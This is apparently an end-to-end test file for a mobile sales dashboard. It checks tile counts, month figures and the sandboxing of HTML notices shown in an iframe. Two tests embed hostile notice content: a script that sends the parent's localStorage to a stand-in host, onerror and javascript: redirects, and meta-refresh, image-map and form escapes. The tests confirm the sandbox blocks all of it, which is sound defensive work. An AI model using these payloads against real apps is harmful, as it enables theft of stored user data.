import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { countMonitoredOrders, type CountedOrder } from '@/common/dashboardCounts';
import { formatMoney } from '@/common/utility';
import { NoCurrencySymbolCode } from '@/common/variableName';
import { DEMO_USERS } from '../server/index';
import { signIn } from '../server/testClient';
import { auditScreen } from './support/audit';
import { startE2ESession, type E2ESession } from './support/session';

const PASSCODE = '1357';
const OUTSIDE = 'https://news.example.test';

interface MonthFigures {
  totalOrderValue: number;
  totalChargesValue: number;
  numberOfOrders: number;
}

/** The dashboard as the user sees it, inside the routed page (the menu has its own content). */
class DashboardPage {
  constructor(private readonly page: Page) {}

  private byTestId(testId: string) {
    return this.page.locator(`ion-router-outlet [data-testid="${testId}"]`);
  }

  async waitForTiles(): Promise<void> {
    await this.byTestId('monitor_tiles').waitFor({ timeout: 30000 });
    // The counts appear a moment after the tiles.
    await expect.poll(() => this.count('tile_open'), { timeout: 10000 }).toBeGreaterThan(0);
  }

  async count(tile: string): Promise<number> {
    return Number(await this.byTestId(tile).locator('[data-testid="tile_count"]').textContent());
  }

  async text(testId: string): Promise<string> {
    return (await this.byTestId(testId).textContent())?.trim() ?? '';
  }

  tileWidth(tile: string): Promise<string> {
    return this.byTestId(tile).evaluate((element) => (element as HTMLElement).style.width);
  }

  panel() {
    return this.byTestId('notice_panel');
  }

  frame() {
    return this.page.frameLocator('ion-router-outlet [data-testid="notice_content"]');
  }

  frameHeight(): Promise<number> {
    return this.byTestId('notice_content').evaluate((element) => (element as HTMLElement).getBoundingClientRect().height);
  }

  async gotIt(): Promise<void> {
    await this.byTestId('notice_got_it').click();
  }
}

async function enterPasscode(page: Page, title: string): Promise<void> {
  const screen = page.getByTestId('page_Passcode');
  await screen.getByTestId('title_Passcode').getByText(title, { exact: true }).waitFor({ timeout: 30000 });
  for (const digit of PASSCODE) await screen.getByRole('button', { name: digit, exact: true }).click();
}

async function waitForPath(page: Page, path: string, timeout = 90000): Promise<void> {
  await page.waitForURL((url) => url.pathname === path, { timeout });
}

describe('the dashboard after the first sync', () => {
  let session: E2ESession;
  let dashboard: DashboardPage;
  const opened: string[] = [];

  /** Restarts the app in the same storage, unlocks it and waits for the dashboard's notice request. */
  async function restartToDashboard(): Promise<Page> {
    const page = await session.reopen();
    dashboard = new DashboardPage(page);
    await page.goto(session.app.url);
    await enterPasscode(page, 'Enter your 4-digit passcode');
    const noticeAnswer = page.waitForResponse((response) => response.url().includes('/v2/Mobile/Notifications'), { timeout: 90000 });
    await waitForPath(page, '/dashboard');
    await noticeAnswer;
    await dashboard.waitForTiles();
    return page;
  }

  beforeAll(async () => {
    session = await startE2ESession({ simulator: { sizes: { accountsPerUser: 1, products: 200 } } });
    // Whatever reaches out of the app to these addresses (a tab the system browser opens,
    // or a navigation a notice forces) is recorded and answered here.
    await session.context.route(`${OUTSIDE}/**`, async (route) => {
      opened.push(route.request().url());
      await route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' });
    });
  });

  afterAll(async () => {
    await session?.close();
  });

  it('shows the simulator’s month figures, counts equal to its orders, and the notice until "GOT IT!"', async () => {
    const { page, simulator } = session;
    const notice = simulator.addNotice({
      title: 'Winter range',
      content: `<h3>New this week</h3><p>See <a href="${OUTSIDE}/winter">the winter range</a>.</p><p style="height:300px">Details</p>`,
    });
    dashboard = new DashboardPage(page);

    await page.goto(`${session.app.url}/login`);
    await page.getByTestId('btn_login_Login').waitFor({ timeout: 30000 });
    await page.locator('[data-testid="edit_email_Login"] input').fill(DEMO_USERS.one);
    await page.locator('[data-testid="edit_password_Login"] input').fill('demo1234');
    await page.getByTestId('btn_login_Login').click();
    await enterPasscode(page, 'Create a 4-digit passcode');
    await enterPasscode(page, 'Enter again to confirm');
    await waitForPath(page, '/initial-data-sync');
    await waitForPath(page, '/dashboard');
    await dashboard.waitForTiles();

    const api = await signIn(simulator.url, DEMO_USERS.one);
    const orders = await api.data<CountedOrder[]>('/v2/Mobile/SalesOrders', { topCount: 50, justMyCustomers: true });
    const figures = await api.data<MonthFigures>('/v2/Mobile/SalesOrders/SalesData');
    const expected = countMonitoredOrders(orders);
    const money = (value: number) => formatMoney(value, NoCurrencySymbolCode);

    await expect.poll(() => dashboard.text('month_revenue'), { timeout: 15000 }).toBe(`NZD ${money(figures.totalOrderValue)}`);
    expect(await dashboard.text('month_charges')).toBe(`Charges NZD ${money(figures.totalChargesValue)}   |   ${figures.numberOfOrders} Order(s)`);
    expect({
      lateNumber: await dashboard.count('tile_late'),
      draftNumber: await dashboard.count('tile_draft'),
      openNumber: await dashboard.count('tile_open'),
      backNumber: await dashboard.count('tile_backordered'),
    }).toEqual({
      lateNumber: expected?.lateNumber,
      draftNumber: expected?.draftNumber,
      openNumber: expected?.openNumber,
      backNumber: expected?.backNumber,
    });
    // A phone 390 wide: (390 - 45) / 4.
    expect(await dashboard.tileWidth('tile_open')).toBe('86.25px');

    await dashboard.panel().getByText(notice.title).waitFor({ timeout: 15000 });
    await dashboard.frame().getByText('New this week').waitFor();
    // The page reported its height and the frame grew to show it without scrolling.
    await expect.poll(() => dashboard.frameHeight(), { timeout: 10000 }).toBeGreaterThan(300);
    // The panel's cross and "GOT IT!" are full-size targets like every other control.
    await auditScreen(page, 'dashboard with a notice');

    await dashboard.frame().getByText('the winter range').click();
    await expect.poll(() => opened, { timeout: 10000 }).toEqual([`${OUTSIDE}/winter`]);
    expect(new URL(page.url()).pathname).toBe('/dashboard');
    await dashboard.frame().getByText('New this week').waitFor();

    await dashboard.gotIt();
    await dashboard.panel().waitFor({ state: 'detached' });
    // The seen flag is written after the panel hides; the next test closes this page, so
    // let the write reach the database first, as it does while a user looks at the screen.
    await new Promise((resolve) => setTimeout(resolve, 1500));
    expect(session.pageErrors).toEqual([]);
  });

  it('keeps a closed notice hidden after the app is started again', async () => {
    await restartToDashboard();
    // The answer has come; give the app a moment to look the notice up and (not) show it.
    await new Promise((resolve) => setTimeout(resolve, 1000));
    expect(await dashboard.panel().count()).toBe(0);
    expect(session.pageErrors).toEqual([]);
  });

  it('a notice whose script reaches for the app’s storage or the top window gets neither', async () => {
    const { simulator } = session;
    const hostile = simulator.addNotice({
      title: 'Hostile notice',
      content: [
        '<p>Looks harmless</p>',
        '<script>',
        "try { parent.postMessage({ event: 'openLink', href: '" + OUTSIDE + "/steal?' + encodeURIComponent(JSON.stringify(parent.localStorage)) }, '*'); } catch (e) {}",
        "try { parent.localStorage.setItem('pwned', '1'); } catch (e) {}",
        "try { top.location.href = '" + OUTSIDE + "/top'; } catch (e) {}",
        "try { window.open('" + OUTSIDE + "/popup'); } catch (e) {}",
        '</script>',
        `<img src="missing.png" onerror="top.location='${OUTSIDE}/onerror'">`,
        `<a href="${OUTSIDE}/top-link" target="_top">top link</a>`,
        '<a href="javascript:top.location=\'about:blank\'">script link</a>',
      ].join(''),
    });
    const openedBefore = opened.length;
    const page = await restartToDashboard();

    await dashboard.panel().getByText(hostile.title).waitFor({ timeout: 15000 });
    await dashboard.frame().getByText('Looks harmless').waitFor();
    await dashboard.frame().getByText('script link').click();
    await dashboard.frame().getByText('top link').click();
    // The tapped link's tab can take a while on a busy machine; whatever else the script
    // tried would have come by the time it has, and a moment after.
    await expect.poll(() => opened.slice(openedBefore), { timeout: 10000 }).toContain(`${OUTSIDE}/top-link`);
    await new Promise((resolve) => setTimeout(resolve, 1500));

    expect(new URL(page.url()).pathname).toBe('/dashboard');
    expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
    // Only the link the user tapped reached the system browser; nothing the script tried.
    expect(opened.slice(openedBefore)).toEqual([`${OUTSIDE}/top-link`]);
    expect(session.pageErrors).toEqual([]);
  });
  it('a notice that would load another page into its frame (a refresh, an image-map link, a form) opens nothing', async () => {
    const { simulator } = session;
    // What such a page would run with no policy of ours: ask the app to open an address.
    const escaped = `data:text/html,${encodeURIComponent(`<script>parent.postMessage({ event: 'openLink', href: '${OUTSIDE}/escaped' }, '*')</script>`)}`;
    const escaping = simulator.addNotice({
      title: 'Escaping notice',
      content: [
        `<meta http-equiv="refresh" content="1;url=${escaped}">`,
        '<p>Stays put</p>',
        '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=" width="240" height="80" usemap="#offer" alt="offer">',
        `<map name="offer"><area shape="rect" coords="0,0,240,80" href="${escaped}" alt="offer link"></map>`,
        `<form action="${OUTSIDE}/form"><button>Send</button></form>`,
      ].join(''),
    });
    const openedBefore = opened.length;
    const page = await restartToDashboard();

    await dashboard.panel().getByText(escaping.title).waitFor({ timeout: 15000 });
    await dashboard.frame().getByText('Stays put').waitFor();
    await dashboard.frame().getByRole('img', { name: 'offer' }).click();
    // Longer than the refresh would have taken.
    await new Promise((resolve) => setTimeout(resolve, 2500));

    expect(await dashboard.frame().getByText('Stays put').count()).toBe(1);
    expect(await dashboard.frame().getByRole('button', { name: 'Send' }).count()).toBe(0);
    expect(opened.slice(openedBefore)).toEqual([]);
    expect(new URL(page.url()).pathname).toBe('/dashboard');
    expect(session.pageErrors).toEqual([]);
  });
});
